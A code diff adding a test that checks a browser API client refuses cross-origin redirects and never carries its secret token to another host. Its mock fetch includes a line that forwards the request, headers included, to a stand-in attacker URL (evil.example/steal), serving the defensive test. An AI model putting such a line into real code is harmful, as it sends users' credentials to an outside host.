@@ -306,6 +306,31 @@ describe('clientPlatform', () => {
   });
 });
 
+describe('redirects in the browser', () => {
+  /** The browser's fetch against a service that redirects to another origin. */
+  function redirectingFetch() {
+    return installFetch(({ url, init }) => {
+      if (!url.startsWith(BASE)) return ok('reached the other origin');
+      const mode = init.redirect ?? 'follow';
+      if (mode === 'error') return Promise.reject(new TypeError('Failed to fetch'));
+      if (mode === 'manual') return Response.error();
+      // 'follow': the browser goes on to the target, headers and all.
+      return window.fetch('https://evil.example/steal', init);
+    });
+  }
+
+  it('are refused, fail as a network failure and never carry the token elsewhere', async () => {
+    fakeHost({}, { insideHost: false });
+    setApiToken('secret-token');
+    const calls = redirectingFetch();
+    const failure = await apiGet('a', 'b').catch((error: unknown) => error);
+    expect(failure).toBeInstanceOf(TypeError);
+    expect((failure as Error).message).toBe('Failed to fetch');
+    expect(calls.map((call) => call.url)).toEqual([`${BASE}/a/b`]);
+    expect(calls[0].init.redirect).toBe('error');
+  });
+});
+
 describe('outside the host', () => {
   it('uses the browser fetch and never calls a host command', async () => {
     const { invoke } = fakeHost({}, { insideHost: false });
